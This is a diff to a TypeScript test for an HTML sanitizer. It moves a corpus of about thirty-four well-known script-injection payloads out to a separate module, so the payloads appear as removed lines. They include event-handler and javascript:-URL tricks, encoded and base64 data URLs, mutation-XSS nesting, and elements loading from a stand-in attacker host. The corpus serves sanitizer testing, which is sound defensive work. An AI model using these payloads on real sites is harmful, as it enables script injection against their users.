@@ -1,42 +1,5 @@
+import { INJECTION_CORPUS } from './injection-corpus';
 import { sanitizeOutsideHtml } from './sanitize-html';
-
-/** Well-known script-injection payloads; none may leave anything that can run. */
-export const INJECTION_CORPUS: readonly string[] = [
-  '<script>window.__pwned = 1</script>',
-  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
-  '<img src=x onerror="window.__pwned=1">',
-  '<img src="javascript:window.__pwned=1">',
-  '<svg onload="window.__pwned=1"></svg>',
-  '<svg><script>window.__pwned=1</script></svg>',
-  '<body onload="window.__pwned=1">',
-  '<a href="javascript:window.__pwned=1">x</a>',
-  '<a href="JaVaScRiPt:window.__pwned=1">x</a>',
-  '<a href="java\tscript:window.__pwned=1">x</a>',
-  '<a href=" &#14; javascript:window.__pwned=1">x</a>',
-  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
-  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
-  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
-  '<iframe src="https://evil.example"></iframe>',
-  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
-  '<frameset><frame src="https://evil.example"></frameset>',
-  '<object data="https://evil.example/x.swf"></object>',
-  '<embed src="https://evil.example/x.swf">',
-  '<form action="https://evil.example"><input name="pin"><button>Go</button></form>',
-  '<button formaction="javascript:alert(1)">x</button>',
-  '<div onclick="window.__pwned=1" onmouseover="window.__pwned=1">x</div>',
-  '<details open ontoggle="window.__pwned=1">',
-  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
-  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
-  '<style>@import "https://evil.example/x.css";</style>',
-  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
-  '<base href="https://evil.example/">',
-  '<link rel="stylesheet" href="https://evil.example/x.css">',
-  '<input autofocus onfocus="window.__pwned=1">',
-  '<video><source onerror="window.__pwned=1"></video>',
-  '<a href="#" xlink:href="javascript:alert(1)">x</a>',
-  '"><img src=x onerror=alert(1)>',
-  '<scr<script>ipt>alert(1)</scr</script>ipt>',
-];
 
 function parse(html: string): HTMLElement {
   const host = document.createElement('div');
